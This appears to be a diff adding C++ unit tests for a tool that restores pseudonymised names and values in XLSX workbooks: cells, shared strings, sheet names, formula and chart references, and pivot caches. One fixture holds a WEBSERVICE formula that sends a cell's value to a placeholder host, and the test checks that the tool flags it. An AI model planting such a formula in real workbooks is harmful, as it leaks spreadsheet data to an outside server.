@@ -1,0 +1,382 @@
+// The workbook restore end to end: what each member becomes, the cells of a
+// worksheet, shared strings counted per cell, sheet names, and a workbook
+// whose live content keeps it from being recalculated.
+#include "morva/core/formats/sheets/restore/workbook.hpp"
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <string>
+#include <vector>
+
+#include "morva/core/errors.hpp"
+#include "morva/core/formats/sheets/xlsx/writer/recalc.hpp"
+#include "tests/core/formats/sheets/restore/restore_support.hpp"
+#include "tests/core/formats/sheets/xlsx/writer/workbook_support.hpp"
+#include "tests/support/files.hpp"
+#include "tests/support/morva_error.hpp"
+
+namespace morva::core::formats::sheets::restore {
+namespace {
+
+using core::restore::RestoreCounts;
+using core::restore::RestoreIssue;
+using testing::sample_map;
+using xlsx::testing::Members;
+using xlsx::testing::open_workbook;
+using xlsx::testing::read_package;
+using xlsx::testing::workbook;
+using xlsx::testing::worksheet;
+using xlsx::testing::write_package;
+
+constexpr const char* kPivotDef =
+    "<pivotCacheDefinition xmlns=\"m\" r:id=\"rId1\" refreshOnLoad=\"0\" recordCount=\"2\">"
+    "<cacheSource type=\"worksheet\"><worksheetSource ref=\"A1:B3\" sheet=\"Sheet1\"/>"
+    "</cacheSource></pivotCacheDefinition>";
+
+void replace_in(Members& members, const std::string& name, std::string_view from,
+                std::string_view to) {
+  for (auto& [n, data] : members) {
+    if (n == name) data.replace(data.find(from), from.size(), to);
+  }
+}
+
+// Restores `members` with the sample map; returns the output's members.
+struct Restored {
+  xlsx::testing::ReadBack back;
+  RestoreCounts counts;
+};
+
+Restored run(const Members& members) {
+  ::morva::testing::ScratchDir dir;
+  write_package(dir.path("in.xlsx"), members, {{2021, 6, 7, 8, 9, 10}, 0x81A40000});
+  auto sf = open_workbook(dir.path("in.xlsx"));
+  Restored out;
+  const auto map = sample_map();
+  restore_xlsx(*sf, map, dir.path("out.xlsx"), out.counts);
+  out.back = read_package(dir.path("out.xlsx"));
+  return out;
+}
+
+TEST(RestoreXlsxTest, WithoutFakesOnlyRecalcAndRefreshChange) {
+  Members members =
+      workbook({worksheet("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\"><v>5</v></c>"
+                          "<c r=\"C1\" t=\"inlineStr\"><is><t>plain</t></is></c></row>")},
+               std::vector<std::string>{"nothing"});
+  members.emplace_back("xl/media/", "");
+  members.emplace_back("xl/pivotCache/pivotCacheDefinition1.xml", kPivotDef);
+  members.emplace_back("xl/pivotCache/pivotCacheRecords1.xml", "<pivotCacheRecords/>");
+  members.emplace_back("xl/charts/chart1.xml",
+                       "<c:chartSpace xmlns:c=\"c\"><c:f>Sheet1!A1</c:f></c:chartSpace>");
+  const Restored out = run(members);
+
+  std::vector<std::string> names;
+  for (const auto& entry : out.back.entries) {
+    names.push_back(entry.filename);
+    EXPECT_EQ(entry.date_time, (container::ZipDateTime{2021, 6, 7, 8, 9, 10})) << entry.filename;
+    EXPECT_EQ(entry.external_attr, 0x81A40000u) << entry.filename;
+  }
+  std::vector<std::string> expected_names;
+  for (const auto& [name, data] : members) {
+    if (!name.ends_with('/')) expected_names.push_back(name);
+  }
+  EXPECT_EQ(names, expected_names);
+  for (const auto& [name, data] : members) {
+    if (name.ends_with('/')) continue;
+    std::string expected = data;
+    if (name == "xl/workbook.xml") expected = xlsx::set_full_calc(data, name);
+    if (name == "xl/pivotCache/pivotCacheDefinition1.xml") {
+      expected =
+          "<pivotCacheDefinition xmlns=\"m\" r:id=\"rId1\" recordCount=\"2\" refreshOnLoad=\"1\">"
+          "<cacheSource type=\"worksheet\"><worksheetSource ref=\"A1:B3\" sheet=\"Sheet1\"/>"
+          "</cacheSource></pivotCacheDefinition>";
+    }
+    EXPECT_EQ(out.back.members.at(name), expected) << name;
+  }
+  EXPECT_NE(out.back.members.at("xl/workbook.xml"), members[2].second);
+  EXPECT_EQ(out.counts, (RestoreCounts{}));
+}
+
+struct CellCase {
+  const char* label;
+  const char* cell;  // in row 2, under a header text in row 1
+  bool date1904;
+  const char* expected;
+  RestoreCounts counts;
+};
+
+class RestoreCellTest : public ::testing::TestWithParam<CellCase> {};
+
+TEST_P(RestoreCellTest, Cell) {
+  const std::string rows = std::string("<row r=\"2\">") + GetParam().cell + "</row>";
+  const Restored out = run(workbook({worksheet(rows)}, std::nullopt, GetParam().date1904));
+  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
+            worksheet(std::string("<row r=\"2\">") + GetParam().expected + "</row>"));
+  RestoreCounts counts = out.counts;
+  counts.issues.clear();
+  EXPECT_EQ(counts, GetParam().counts);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cases, RestoreCellTest,
+    ::testing::Values(
+        // Style 1 is a date format, 2 a time of day, 3 currency (workbook_support.hpp).
+        CellCase{"date_1900",
+                 "<c r=\"A2\" s=\"1\"><v>45292</v></c>",
+                 false,
+                 "<c r=\"A2\" s=\"1\"><v>36297</v></c>",
+                 {.cells = 1}},
+        CellCase{"date_1904",
+                 "<c r=\"A2\" s=\"1\"><v>45292</v></c>",
+                 true,
+                 "<c r=\"A2\" s=\"1\"><v>35463.1702083333</v></c>",
+                 {.cells = 1}},
+        CellCase{"general_is_a_number",
+                 "<c r=\"A2\"><v>45292</v></c>",
+                 false,
+                 "<c r=\"A2\"><v>45292</v></c>",
+                 {}},
+        CellCase{"number",
+                 "<c r=\"A2\" s=\"3\"><v>12.5</v></c>",
+                 false,
+                 "<c r=\"A2\" s=\"3\"><v>1234.5</v></c>",
+                 {.cells = 1}},
+        CellCase{"time_format_is_a_number",
+                 "<x:c r=\"A2\" s=\"2\"><x:v>-7</x:v></x:c>",
+                 false,
+                 "<x:c r=\"A2\" s=\"2\"><x:v>99</x:v></x:c>",
+                 {.cells = 1}},
+        CellCase{"number_of_text_original",
+                 "<c r=\"A2\" vm=\"1\"><v>8</v></c>",
+                 false,
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>J.P. Rossi</t></is></c>",
+                 {.cells = 1}},
+        CellCase{"ambiguous_number",
+                 "<c r=\"A2\"><v>2.25</v></c>",
+                 false,
+                 "<c r=\"A2\"><v>2.25</v></c>",
+                 {.ambiguous = 1}},
+        CellCase{"date_out_of_range",
+                 "<c r=\"A2\" s=\"1\"><v>3000000</v></c>",
+                 false,
+                 "<c r=\"A2\" s=\"1\"><v>3000000</v></c>",
+                 {}},
+        CellCase{"date_not_finite",
+                 "<c r=\"A2\" s=\"1\"><v>inf</v></c>",
+                 false,
+                 "<c r=\"A2\" s=\"1\"><v>inf</v></c>",
+                 {}},
+        CellCase{"inline_integer_original",
+                 "<c r=\"A2\" s=\"3\" t=\"inlineStr\"><is><t>4711</t></is></c>",
+                 false,
+                 "<c r=\"A2\" s=\"3\"><v>42</v></c>",
+                 {.cells = 1}},
+        CellCase{"inline_number_form",
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>12.50</t></is></c>",
+                 false,
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>1234.5</t></is></c>",
+                 {.cells = 1}},
+        CellCase{"inline_comma_never",
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>12,50</t></is></c>",
+                 false,
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>12,50</t></is></c>",
+                 {}},
+        CellCase{"inline_inside",
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>to Lena Vogt</t></is></c>",
+                 false,
+                 "<c r=\"A2\" t=\"inlineStr\"><is><t>to Anna Rossi</t></is></c>",
+                 {.inside = 1}},
+        CellCase{"iso_date",
+                 "<c r=\"A2\" t=\"d\"><v>2024-03-05</v></c>",
+                 false,
+                 "<c r=\"A2\" t=\"d\"><v>1998-12-31T00:00:00</v></c>",
+                 {.cells = 1}},
+        CellCase{"iso_date_to_date_time",
+                 "<c r=\"A2\" t=\"d\"><v>2028-01-02T00:00</v></c>",
+                 false,
+                 "<c r=\"A2\" t=\"d\"><v>2001-02-03T04:05:06</v></c>",
+                 {.cells = 1}},
+        CellCase{"iso_not_a_date",
+                 "<c r=\"A2\" t=\"d\"><v>soon</v></c>",
+                 false,
+                 "<c r=\"A2\" t=\"d\"><v>soon</v></c>",
+                 {}},
+        CellCase{"formula_literal",
+                 "<c r=\"A2\" t=\"str\"><f>COUNTIF(B:B,\"Lena Vogt\")</f><v>1</v></c>",
+                 false,
+                 "<c r=\"A2\"><f>COUNTIF(B:B,\"Anna Rossi\")</f></c>",
+                 {.cells = 1, .formulas = 1}},
+        CellCase{"formula_quotes_doubled",
+                 "<c r=\"A2\"><f>COUNTIF(B:B,\"Ben Kurz\")</f></c>",
+                 false,
+                 "<c r=\"A2\"><f>COUNTIF(B:B,\"Jo \"\"JJ\"\" Ma\")</f></c>",
+                 {.cells = 1, .formulas = 1}},
+        CellCase{"formula_cached_value_dropped",
+                 "<c r=\"A2\"><f>1+1</f><v>2</v></c>",
+                 false,
+                 "<c r=\"A2\"><f>1+1</f></c>",
+                 {.formulas = 1}},
+        CellCase{"formula_untouched",
+                 "<c r=\"A2\"><f>1+1</f></c>",
+                 false,
+                 "<c r=\"A2\"><f>1+1</f></c>",
+                 {.formulas = 1}},
+        CellCase{"boolean_stays",
+                 "<c r=\"A2\" t=\"b\"><v>1</v></c>",
+                 false,
+                 "<c r=\"A2\" t=\"b\"><v>1</v></c>",
+                 {}}),
+    [](const auto& info) { return std::string(info.param.label); });
+
+TEST(RestoreXlsxTest, SharedStringsCountPerCellAndStayIndexed) {
+  const std::string rows =
+      "<row r=\"1\"><c r=\"A1\" t=\"s\"><v>1</v></c></row>"
+      "<row r=\"2\"><c r=\"A2\" t=\"s\"><v>0</v></c><c r=\"B2\" t=\"s\"><v>2</v></c></row>"
+      "<row r=\"3\"><c r=\"A3\" t=\"s\"><v>0</v></c><c r=\"B3\" t=\"s\"><v> 9 </v></c></row>"
+      "<row r=\"4\"><c r=\"A4\" t=\"s\"><v>0</v></c><c r=\"B4\" t=\"s\"><v>-1</v></c></row>";
+  const Restored out =
+      run(workbook({worksheet(rows)}, std::vector<std::string>{"Lena Vogt", "Name", "  "}));
+  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"), worksheet(rows));
+  EXPECT_EQ(out.back.members.at("xl/sharedStrings.xml"),
+            xlsx::testing::shared_strings({"Anna Rossi", "Name", "  "}));
+  EXPECT_EQ(out.counts.cells, 3);
+  // The index past the table's end (B3) is missed; blank and negative ones are not noted.
+  EXPECT_TRUE(out.counts.issues.empty());
+}
+
+TEST(RestoreXlsxTest, PartialColumnsNameTheRestoredSheet) {
+  Members members = workbook(
+      {worksheet("<row r=\"1\"><c r=\"B1\" t=\"inlineStr\"><is><t>Customer</t></is></c></row>"
+                 "<row r=\"2\"><c r=\"B2\" t=\"inlineStr\"><is><t>Lena Vogt</t></is></c></row>"
+                 "<row r=\"3\"><c r=\"B3\" t=\"inlineStr\"><is><t>Ben Kurz</t></is></c></row>"
+                 "<row r=\"4\"><c r=\"B4\" t=\"inlineStr\"><is><t>LENA VOGT</t></is></c></row>"
+                 "<row r=\"5\"><c r=\"B5\" t=\"inlineStr\"><is><t>Max</t></is></c></row>")});
+  replace_in(members, "xl/workbook.xml", "name=\"Sheet1\"", "name=\"Lena Vogt\"");
+  const Restored out = run(members);
+  EXPECT_EQ(out.counts.issues,
+            (std::vector<RestoreIssue>{{"Anna Rossi", 2, "ambiguous", 1, {"B5"}},
+                                       {"Anna Rossi", 2, "partial", 1, {"B4"}}}));
+}
+
+TEST(RestoreXlsxTest, SheetNamesComeBackAndReferencesFollow) {
+  Members members =
+      workbook({worksheet("<row r=\"1\"><c r=\"A1\"><f>'Lena Vogt'!A1&amp;\"x\"</f></c></row>"),
+                worksheet("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row>")});
+  replace_in(members, "xl/workbook.xml", "name=\"Sheet2\"", "name=\"Lena Vogt\"");
+  members.emplace_back("xl/charts/chart1.xml",
+                       "<c:chartSpace xmlns:c=\"c\"><c:f>'Lena Vogt'!$A$1</c:f></c:chartSpace>");
+  const Restored out = run(members);
+  const std::string& wb = out.back.members.at("xl/workbook.xml");
+  EXPECT_NE(wb.find("name=\"Anna Rossi\""), std::string::npos);
+  EXPECT_EQ(wb.find("Lena Vogt"), std::string::npos);
+  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
+            worksheet("<row r=\"1\"><c r=\"A1\"><f>'Anna Rossi'!A1&amp;\"x\"</f></c></row>"));
+  EXPECT_EQ(out.back.members.at("xl/charts/chart1.xml"),
+            "<c:chartSpace xmlns:c=\"c\"><c:f>'Anna Rossi'!$A$1</c:f></c:chartSpace>");
+}
+
+TEST(RestoreXlsxTest, LiveContentKeepsTheWorkbookFromRunningOnOpen) {
+  Members members = workbook({worksheet(
+      "<row r=\"1\"><c r=\"A1\" t=\"str\"><f>_xlfn.WEBSERVICE(\"https://x.example/?\"&amp;B1)</f>"
+      "<v>ok</v></c><c r=\"B1\" t=\"inlineStr\"><is><t>Lena Vogt</t></is></c></row>"
+      "<row r=\"2\"><c r=\"A2\" t=\"str\"><f>\"Lena Vogt\"</f><v>Lena Vogt</v></c></row>")});
+  members.emplace_back("xl/pivotCache/pivotCacheDefinition1.xml", kPivotDef);
+  members.emplace_back("xl/vbaProject.bin", std::string("\xD0\xCF\x11\xE0", 4));
+  const Restored out = run(members);
+  EXPECT_EQ(out.back.members.at("xl/workbook.xml"), members[2].second);
+  EXPECT_EQ(out.back.members.at("xl/pivotCache/pivotCacheDefinition1.xml"), kPivotDef);
+  EXPECT_EQ(out.back.members.at("xl/vbaProject.bin"), std::string("\xD0\xCF\x11\xE0", 4));
+  // Values restored, formulas keep their cached results and types.
+  EXPECT_EQ(
+      out.back.members.at("xl/worksheets/sheet1.xml"),
+      worksheet(
+          "<row r=\"1\"><c r=\"A1\" "
+          "t=\"str\"><f>_xlfn.WEBSERVICE(\"https://x.example/?\"&amp;B1)</f>"
+          "<v>ok</v></c><c r=\"B1\" t=\"inlineStr\"><is><t>Anna Rossi</t></is></c></row>"
+          "<row r=\"2\"><c r=\"A2\" t=\"str\"><f>\"Anna Rossi\"</f><v>Lena Vogt</v></c></row>"));
+  ASSERT_GE(out.counts.issues.size(), 2u);
+  EXPECT_EQ(out.counts.issues[0], (RestoreIssue{"", 0, "vba_code", 1, {}}));
+  EXPECT_EQ(out.counts.issues[1], (RestoreIssue{"Sheet1", 0, "outside_formula", 1, {"A1"}}));
+}
+
+TEST(RestoreXlsxTest, UnwritableOutputIsZipWrite) {
+  ::morva::testing::ScratchDir dir;
+  write_package(dir.path("in.xlsx"), workbook({worksheet("")}));
+  auto sf = open_workbook(dir.path("in.xlsx"));
+  const auto map = sample_map();
+  RestoreCounts counts;
+  counts.issues.push_back({"S", 1, "partial", 1, {}});
+  EXPECT_MORVA_ERROR(restore_xlsx(*sf, map, dir.path("missing") / "out.xlsx", counts),
+                     ErrorCode::WRITE_FAILED, "zip_write");
+  EXPECT_EQ(counts.issues.size(), 1u);
+  EXPECT_FALSE(std::filesystem::exists(dir.path("missing")));
+}
+
+struct NamesCase {
+  const char* label;
+  std::vector<std::string> current;
+  std::map<std::string, std::string> typed;
+  std::map<std::string, std::string> expected;
+};
+
+class OriginalNamesTest : public ::testing::TestWithParam<NamesCase> {};
+
+TEST_P(OriginalNamesTest, Names) {
+  core::restore::ReverseMap map = sample_map();
+  map.add(testing::text("Anna Rossi"), testing::text("Kim Berg"));
+  for (const auto& [copy, original] : GetParam().typed) {
+    map.containers.emplace(base::SecretString(copy), base::SecretString(original));
+  }
+  EXPECT_EQ(original_names(GetParam().current, map), GetParam().expected);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cases, OriginalNamesTest,
+    ::testing::Values(
+        NamesCase{"whole", {"Lena Vogt", "Data"}, {}, {{"Lena Vogt", "Anna Rossi"}}},
+        NamesCase{"inside", {"Lena Vogt 2024"}, {}, {{"Lena Vogt 2024", "Anna Rossi 2024"}}},
+        NamesCase{
+            "typed_name_wins", {"Lena Vogt"}, {{"Lena Vogt", "Kunden"}}, {{"Lena Vogt", "Kunden"}}},
+        NamesCase{"ambiguous_whole_inside_still", {"Max"}, {}, {}},
+        NamesCase{"original_cleaned", {"Ben Kurz"}, {}, {{"Ben Kurz", "Jo \"JJ\" Ma"}}},
+        // Two fakes of one original: the first in workbook order gets the name.
+        NamesCase{"clash_numbered",
+                  {"Lena Vogt", "Kim Berg"},
+                  {},
+                  {{"Lena Vogt", "Anna Rossi"}, {"Kim Berg", "Anna Rossi (2)"}}}),
+    [](const auto& info) { return std::string(info.param.label); });
+
+struct PivotCase {
+  const char* label;
+  const char* xml;
+  const char* expected;
+};
+
+class RefreshPivotTest : public ::testing::TestWithParam<PivotCase> {};
+
+TEST_P(RefreshPivotTest, Refresh) {
+  EXPECT_EQ(refresh_pivot(GetParam().xml), GetParam().expected);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cases, RefreshPivotTest,
+    ::testing::Values(
+        PivotCase{
+            "plain", "<?xml?><pivotCacheDefinition a=\"1\"><x/></pivotCacheDefinition>",
+            "<?xml?><pivotCacheDefinition a=\"1\" refreshOnLoad=\"1\"><x/></pivotCacheDefinition>"},
+        PivotCase{"replaced_and_last", "<p:pivotCacheDefinition refreshOnLoad=\"0\"\ta=\"1\" >",
+                  "<p:pivotCacheDefinition\ta=\"1\" refreshOnLoad=\"1\">"},
+        PivotCase{"twice", "<pivotCacheDefinition refreshOnLoad=\"0\" refreshOnLoad=\"1\">",
+                  "<pivotCacheDefinition refreshOnLoad=\"1\">"},
+        PivotCase{"no_attributes", "<pivotCacheDefinition>",
+                  "<pivotCacheDefinition refreshOnLoad=\"1\">"},
+        PivotCase{"empty_element", "<pivotCacheDefinition a=\"1\"/>",
+                  "<pivotCacheDefinition a=\"1\" refreshOnLoad=\"1\"/>"},
+        PivotCase{"longer_name_left", "<pivotCacheDefinitions/><pivotCacheDefinitionX a=\"1\">",
+                  "<pivotCacheDefinitions/><pivotCacheDefinitionX a=\"1\">"},
+        PivotCase{"only_the_first", "<pivotCacheDefinition><pivotCacheDefinition>",
+                  "<pivotCacheDefinition refreshOnLoad=\"1\"><pivotCacheDefinition>"}),
+    [](const auto& info) { return std::string(info.param.label); });
+
+}  // namespace
+}  // namespace morva::core::formats::sheets::restore
